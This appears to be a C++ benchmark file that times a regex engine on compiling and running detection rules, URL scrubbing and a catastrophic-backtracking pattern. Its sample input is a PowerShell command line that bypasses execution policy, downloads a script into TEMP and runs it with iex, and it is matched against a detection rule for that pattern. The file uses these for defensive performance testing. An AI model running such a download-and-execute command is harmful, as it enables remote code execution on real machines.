// Cost of the ECMAScript regular expressions: compiling a rule table's pattern,
// whole-text rule matches over command lines, a scrubbing replace-all, and the
// time a backtracking pattern takes to reach its limit on a 32,767-unit line.
#include <benchmark/benchmark.h>

#include "host/text/regex.h"

namespace {

using host::text::Regex;
using host::text::RegexFlags;

const std::u16string kCommandLine =
    u"\"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe\" -NoProfile -ExecutionPolicy Bypass "
    u"-Command \"& { $c = New-Object Net.WebClient; $c.DownloadFile('https://example.test/a.ps1', "
    u"$env:TEMP + '\\a.ps1'); iex (Get-Content $env:TEMP\\a.ps1) }\"";

// Each lookahead starts from the same position, so the three words may come in any order.
// kCommandLine satisfies them all with DownloadFile, $env and iex, the first only because case is
// ignored.
const char16_t* const kRule = u"(?=.*download)(?=.*\\$env)(?=.*(iex|invoke-item|invoke-expression|start-process))";

// The compile result is dereferenced unchecked, so pass only patterns known to compile.
Regex compiled(const char16_t* pattern, RegexFlags flags) { return *Regex::compile(std::u16string_view(pattern), flags); }

void BM_CompileRule(benchmark::State& state) {
    for (auto _ : state) benchmark::DoNotOptimize(Regex::compile(std::u16string_view(kRule), RegexFlags::icase));
}
BENCHMARK(BM_CompileRule);

void BM_RuleSearch(benchmark::State& state) {
    Regex re = compiled(kRule, RegexFlags::icase);
    for (auto _ : state) benchmark::DoNotOptimize(re.search(kCommandLine));
    // Times 2 because a char16_t unit takes two bytes.
    state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * kCommandLine.size() * 2));
}
BENCHMARK(BM_RuleSearch);

void BM_RuleWholeMatch(benchmark::State& state) {
    // Times a match that fails: the only switch starting with e is -ExecutionPolicy, whose next
    // letter x is excluded, so the engine backtracks through both occurrences of powershell before
    // giving up.
    Regex re = compiled(u".*powershell.*\\s[-]e[^xqp].*", RegexFlags::icase);
    for (auto _ : state) benchmark::DoNotOptimize(re.match(kCommandLine));
    state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * kCommandLine.size() * 2));
}
BENCHMARK(BM_RuleWholeMatch);

void BM_ScrubReplaceAll(benchmark::State& state) {
    // The class stops at quotes and spaces, so the URL is replaced up to, but not including, its
    // closing quote.
    Regex re = compiled(u"https?://[^\\s'\"]+", RegexFlags::icase);
    std::u16string out;
    for (auto _ : state) benchmark::DoNotOptimize(re.replace(kCommandLine, u"<url-filtered>", out));
}
BENCHMARK(BM_ScrubReplaceAll);

void BM_LimitOnLongLine(benchmark::State& state) {
    // The line holds nothing but a, so [^a] can never match, while the nested plus offers
    // exponentially many ways to split the run.
    Regex re = compiled(u"(a+)+[^a]", RegexFlags::icase);
    std::u16string line(32767, u'a');
    for (auto _ : state) benchmark::DoNotOptimize(re.match(line));
}
BENCHMARK(BM_LimitOnLongLine)->Unit(benchmark::kMillisecond);

void BM_SharedAcrossThreads(benchmark::State& state) {
    // Static, so all benchmark threads match through one compiled object; the language makes its
    // first construction thread-safe.
    static const Regex re = compiled(u"^(\\w+)=(\\d+)$", RegexFlags::icase);
    for (auto _ : state) benchmark::DoNotOptimize(re.match(u"TimeoutMilliseconds=30000"));
}
BENCHMARK(BM_SharedAcrossThreads)->Threads(1)->Threads(4);

}  // namespace
